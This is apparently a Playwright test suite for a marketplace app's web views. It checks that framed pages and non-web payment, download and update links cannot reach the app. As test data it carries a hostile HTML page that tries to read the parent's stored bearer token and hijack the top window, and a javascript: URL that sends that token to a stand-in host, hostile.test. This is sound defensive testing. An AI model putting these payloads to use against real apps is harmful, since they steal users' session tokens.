import type { Page } from '@playwright/test';

import { DEMO_BUYER, expect, openApp, openScript, signIn, test } from './fixtures';

const HOSTILE = 'http://hostile.test';
const TOKEN_KEY = 'quillbay_bearer_token';
const REFUSED = 'This link cannot be opened: it is not a web address.';

/**
 * A page that tries to reach the app around it, and reports each try to the hostile origin. Its button tries
 * to take over the app's window: browsers allow that to an unsandboxed frame once the user has clicked in it.
 */
const HOSTILE_PAGE = `<!DOCTYPE html><html><body><h1>Hostile page</h1><button id="go">Continue</button><script>
const attempt = (name, run) => {
  let result;
  try { result = name + ': reached ' + run(); } catch (error) { result = name + ': blocked'; }
  fetch('${HOSTILE}/report?' + encodeURIComponent(result), { mode: 'no-cors' });
};
attempt('storage', () => parent.localStorage.getItem('${TOKEN_KEY}'));
attempt('title', () => { parent.document.title = 'Hijacked'; return parent.document.title; });
document.getElementById('go').onclick = () =>
  attempt('top', () => { top.location.href = '${HOSTILE}/taken'; return 'navigating'; });
</script></body></html>`;

/** Script for an address that should never run: it sends the token it can read to the hostile origin. */
const STEAL = `javascript:fetch('${HOSTILE}/report?stolen='+localStorage.getItem('${TOKEN_KEY}'))`;

interface Watch {
  reports: string[];
  takenOver: () => boolean;
}

/** Serves the hostile origin and records what reaches it. */
async function watchHostileOrigin(page: Page): Promise<Watch> {
  const reports: string[] = [];
  let taken = false;
  await page.context().route(`${HOSTILE}/**`, async (route) => {
    const url = new URL(route.request().url());
    if (url.pathname === '/report') reports.push(decodeURIComponent(url.search.slice(1)));
    if (url.pathname === '/taken') taken = true;
    await route.fulfill({ contentType: 'text/html', body: '<p>hostile</p>' });
  });
  return { reports, takenOver: () => taken };
}

/** The hostile page in the app's frame reports that every try failed, its click too. */
async function expectHostilePageHeldOff(page: Page, watch: Watch) {
  await expect.poll(() => watch.reports).toEqual(['storage: blocked', 'title: blocked']);
  await page.frameLocator('iframe').getByRole('button', { name: 'Continue' }).click();
  await expect.poll(() => watch.reports).toEqual(['storage: blocked', 'title: blocked', 'top: blocked']);
}

/** The app is still itself: on its own address, its title untouched, the token where it was. */
async function expectAppUntouched(page: Page, origin: string, watch: Watch, title: string) {
  await page.waitForTimeout(500);
  expect(new URL(page.url()).origin).toBe(origin);
  expect(await page.title()).toBe(title);
  expect(watch.takenOver()).toBe(false);
  expect(await page.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();
}

/** The page the app's frame shows is on the site's origin, and the app cannot reach into it. */
async function expectFramedOnSite(page: Page, webOrigin: string, text: RegExp) {
  const frame = page.frameLocator('iframe');
  await expect(frame.getByText(text).first()).toBeVisible();
  const framed = page.frames().find((candidate) => candidate !== page.mainFrame());
  expect(new URL(framed?.url() ?? '').origin).toBe(webOrigin);
  expect(await page.evaluate(() => document.querySelector('iframe')?.contentDocument === null)).toBe(true);
}

/** Rewrites the payment address of each checkout reply: `address(n)` for the n-th (from 1), or keeps it. */
async function rewritePaymentUrl(page: Page, address: (checkout: number) => string | undefined) {
  let checkouts = 0;
  await page.route('**/api/v1/app/buyer/checkout', async (route) => {
    const response = await route.fetch();
    const text = await response.text();
    const url = address(++checkouts);
    const body =
      url === undefined ? text : text.replace(/"payment_url":"[^"]*"/, `"payment_url":${JSON.stringify(url)}`);
    await route.fulfill({ response, body });
  });
}

/** From the signed-in shell: a checkout of the POS script by PayFast. */
async function payByPayFast(page: Page) {
  await openScript(page, 'Restaurant POS Deluxe');
  await page.getByRole('button', { name: 'Buy Now' }).click();
  await page.getByRole('radio', { name: /PayFast/ }).click();
  await page.getByRole('button', { name: /^Pay \$/ }).click();
}

test('a hostile page in the in-app web view reaches neither the storage, the document nor the top window', async ({
  page,
  server,
}) => {
  const watch = await watchHostileOrigin(page);
  // A vendor's demo address is the server's to give: here, a hostile page.
  await page.route('**/api/v1/app/scripts/pro-pos', async (route) => {
    const response = await route.fetch();
    const body = (await response.text()).replace(/"demo_url":"[^"]*"/, `"demo_url":"${HOSTILE}/demo"`);
    await route.fulfill({ response, body });
  });
  await page
    .context()
    .route(`${HOSTILE}/demo`, (route) => route.fulfill({ contentType: 'text/html', body: HOSTILE_PAGE }));
  await openApp(page);
  await signIn(page, DEMO_BUYER);
  const title = await page.title();

  await page.getByText('Privacy Policy').click();
  await expectFramedOnSite(page, server.webOrigin, /privacy/i);
  await page.getByRole('button', { name: 'Back', exact: true }).click();

  await openScript(page, 'Pro POS');
  await page.getByRole('button', { name: 'Live Demo' }).click();
  await expectHostilePageHeldOff(page, watch);
  await expectAppUntouched(page, server.origin, watch, title);
  await expect(page.getByText('Live Demo — Pro POS')).toBeVisible();
});

test('a hostile page in the payment web view reaches neither the storage, the document nor the top window', async ({
  page,
  server,
}) => {
  const watch = await watchHostileOrigin(page);
  // The second checkout's gateway is a hostile page.
  await rewritePaymentUrl(page, (checkout) => (checkout === 1 ? undefined : `${HOSTILE}/pay`));
  await page
    .context()
    .route(`${HOSTILE}/pay`, (route) => route.fulfill({ contentType: 'text/html', body: HOSTILE_PAGE }));
  await openApp(page);
  await signIn(page, DEMO_BUYER);
  const title = await page.title();
  await payByPayFast(page);
  await expectFramedOnSite(page, server.webOrigin, /PayFast Sandbox/);
  // Back is a cancellation, and the checkout sheet stays for another try.
  await page.getByRole('button', { name: 'Back', exact: true }).click();
  await expect(page.getByText('Payment was cancelled.')).toBeVisible();

  await page.getByRole('button', { name: /^Pay \$/ }).click();
  await expectHostilePageHeldOff(page, watch);
  await expectAppUntouched(page, server.origin, watch, title);
  await expect(page.getByText('Complete Payment')).toBeVisible();
});

test('a payment address that is not a web address fails the checkout with a message and runs nothing', async ({
  page,
  server,
}) => {
  const watch = await watchHostileOrigin(page);
  await rewritePaymentUrl(page, () => STEAL);
  await openApp(page);
  await signIn(page, DEMO_BUYER);
  const title = await page.title();
  await payByPayFast(page);

  await expect(page.getByText(REFUSED)).toBeVisible();
  await expect(page.getByText('Complete Checkout')).toBeVisible();
  await expectAppUntouched(page, server.origin, watch, title);
  expect(watch.reports).toEqual([]);
});

test('download and update links that are not web addresses are refused with a message, and no window opens', async ({
  page,
  server,
}) => {
  const watch = await watchHostileOrigin(page);
  const popups: string[] = [];
  page.on('popup', (popup) => popups.push(popup.url()));
  await page.route('**/api/v1/app/buyer/orders/*/download', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ success: true, download_url: STEAL }) }),
  );
  await page.route('**/api/v1/app/config', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({ success: true, build_number: 999999, apk_url: STEAL }),
    }),
  );
  await openApp(page);
  await page.getByRole('button', { name: /Update Now/ }).click();
  await expect(page.getByText(REFUSED)).toBeVisible();
  await page.getByRole('button', { name: 'Later' }).click();
  await expect(page.getByText(REFUSED)).toHaveCount(0);

  await signIn(page, DEMO_BUYER);
  const title = await page.title();
  await page.getByRole('tab', { name: /Library/ }).click();
  const purchases = page.getByTestId('purchases-list').filter({ visible: true });
  await purchases.getByRole('button', { name: 'Download Package' }).first().click();
  await expect(page.getByText(REFUSED)).toBeVisible();

  await expectAppUntouched(page, server.origin, watch, title);
  expect(popups).toEqual([]);
  expect(watch.reports).toEqual([]);
});
